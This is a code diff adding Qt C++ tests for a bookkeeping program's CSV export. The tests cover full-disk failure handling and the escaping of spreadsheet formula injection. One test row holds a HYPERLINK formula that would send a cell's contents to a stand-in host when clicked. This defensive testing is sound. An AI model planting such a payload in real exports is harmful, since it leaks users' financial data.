@@ -33,6 +33,7 @@
 #include "platform/FlexGrid.h"
 #include "platform/MsgBoxStyle.h"
 #include "platform/Twips.h"
+#include "support/FileSizeLimit.h"
 #include "support/GridProbe.h"
 #include "support/ScriptedPrompts.h"
 #include "support/TestApp.h"
@@ -1053,6 +1054,81 @@ private Q_SLOTS:
         QVERIFY(file.open(QIODevice::ReadOnly));
         QCOMPARE(file.readAll(), QByteArray("old"));
         QCOMPARE(QDir(m_app->folder()).entryList(QDir::Files).filter(QStringLiteral("xxxxxxxx")).size(), 1);
+    }
+
+    void exportOnAFullDiskKeepsTheOldFileAndSaysSo()
+    {
+        makeDatabase();
+        ScriptedPrompts prompts;
+        openWorkspace();
+        const QByteArray old = "\"TransDate\"\r\n\"an export of last month\"\r\n";
+        QVERIFY(m_app->writeFile(QStringLiteral("alice.csv"), old));
+        const QString path = m_app->file(QStringLiteral("alice.csv"));
+        prompts.expectSaveFile(FileDialogResult::chosen(path));
+        // A failure, never "Data Exported Successfully".
+        prompts.expectMsgBoxContaining(QStringLiteral("The file could not be written:"), Vb::OK)
+            .withStyle(Vb::Critical);
+        {
+            FileSizeLimit full(100); // the export needs some 300 bytes
+            QVERIFY(full.isActive());
+            m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
+        }
+        QVERIFY(prompts.verifyDone());
+        QFile file(path);
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        QCOMPARE(file.readAll(), old);
+        QCOMPARE(QDir(m_app->folder()).entryList({QStringLiteral("alice*")}, QDir::Files),
+                 (QStringList{"alice.csv"}));
+    }
+
+    // Text a user typed that a spreadsheet would run as a formula is written
+    // with a leading apostrophe; amounts and dates the program writes are not.
+    void exportKeepsFormulasOutOfSpreadsheets_data()
+    {
+        QTest::addColumn<QString>("payTo");
+        QTest::addColumn<QString>("details");
+        QTest::addColumn<QByteArray>("debit");
+        QTest::addColumn<QByteArray>("line");
+        QTest::newRow("=") << QStringLiteral("=HYPERLINK(\"http://x.example/?d=\"&A2,\"Pay\")") << "memo"
+                           << QByteArray("5")
+                           << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A2,\"\"Pay\"\")\",\"memo\",\"5\"");
+        QTest::newRow("+") << "+1+2" << "memo" << QByteArray("5") << QByteArray("\"'+1+2\",\"memo\",\"5\"");
+        QTest::newRow("-") << "-2+3" << "memo" << QByteArray("5") << QByteArray("\"'-2+3\",\"memo\",\"5\"");
+        QTest::newRow("@") << "@SUM(A1)" << "memo" << QByteArray("5") << QByteArray("\"'@SUM(A1)\",\"memo\",\"5\"");
+        QTest::newRow("tab") << "\t=1" << "memo" << QByteArray("5") << QByteArray("\"'\t=1\",\"memo\",\"5\"");
+        QTest::newRow("carriage return")
+            << "Court" << "\r=1" << QByteArray("5") << QByteArray("\"Court\",\"'\r=1\",\"5\"");
+        QTest::newRow("inside is harmless") << "A=B" << "x-y@z" << QByteArray("5")
+                                            << QByteArray("\"A=B\",\"x-y@z\",\"5\"");
+        QTest::newRow("negative amount untouched") << "Court" << "refund" << QByteArray("-20.5")
+                                                   << QByteArray("\"Court\",\"refund\",\"-20.5\"");
+    }
+
+    void exportKeepsFormulasOutOfSpreadsheets()
+    {
+        QFETCH(QString, payTo);
+        QFETCH(QString, details);
+        QFETCH(QByteArray, debit);
+        QFETCH(QByteArray, line);
+        makeDatabase();
+        {
+            auto d = Database::open(m_dbPath);
+            addTrans(*d, m_carol, QDate(2021, 3, 4), QStringLiteral("7"), payTo, debit.constData(), "0",
+                     QStringLiteral("NC"), details);
+        }
+        ScriptedPrompts prompts;
+        openWorkspace();
+        m_w->dbMaster->setRow(rowOfClient(m_carol));
+        const QString path = m_app->file(QStringLiteral("carol.csv"));
+        prompts.expectSaveFile(FileDialogResult::chosen(path));
+        prompts.expectMsgBoxContaining(QStringLiteral("Data Exported Successfully at:"), Vb::No);
+        m_w->tlbTrans_ButtonClick(QStringLiteral("Export"));
+        QVERIFY(prompts.verifyDone());
+        QFile file(path);
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        const QByteArray bytes = file.readAll();
+        const QByteArray expected = "\"3/4/2021\",\"alice Brown\",\"7\"," + line + ",\"0\",\"NC\"\r\n";
+        QVERIFY2(bytes.endsWith(expected), bytes.constData());
     }
 
     void exportWritesNothingWhenCancelledOrEmpty()
